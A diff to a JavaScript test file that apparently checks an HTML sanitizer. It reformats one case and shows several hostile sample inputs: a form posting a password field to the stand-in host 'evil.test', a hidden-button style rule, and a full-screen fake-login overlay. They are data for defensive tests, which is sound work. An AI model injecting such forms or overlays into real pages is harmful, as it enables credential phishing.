@@ -27,7 +27,11 @@ test.each([undefined, null, 3, ''])('non-text %j gives nothing', (raw) => {
 })
 
 test.each([
-  ['a form that posts elsewhere', '<form action="https://evil.test"><input name="pw"><button>提交</button></form><p>t</p>', ['<form', '<input', '<button', 'evil.test']],
+  [
+    'a form that posts elsewhere',
+    '<form action="https://evil.test"><input name="pw"><button>提交</button></form><p>t</p>',
+    ['<form', '<input', '<button', 'evil.test'],
+  ],
   ['a text area and a select', '<textarea>a</textarea><select><option>1</option></select><p>t</p>', ['<textarea', '<select', '<option']],
   ['a style element', '<style>.van-button{display:none}</style><p>t</p>', ['<style', 'display:none']],
   ['a full-screen fixed layer', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">假登录</div>', ['position', 'z-index', 'inset']],
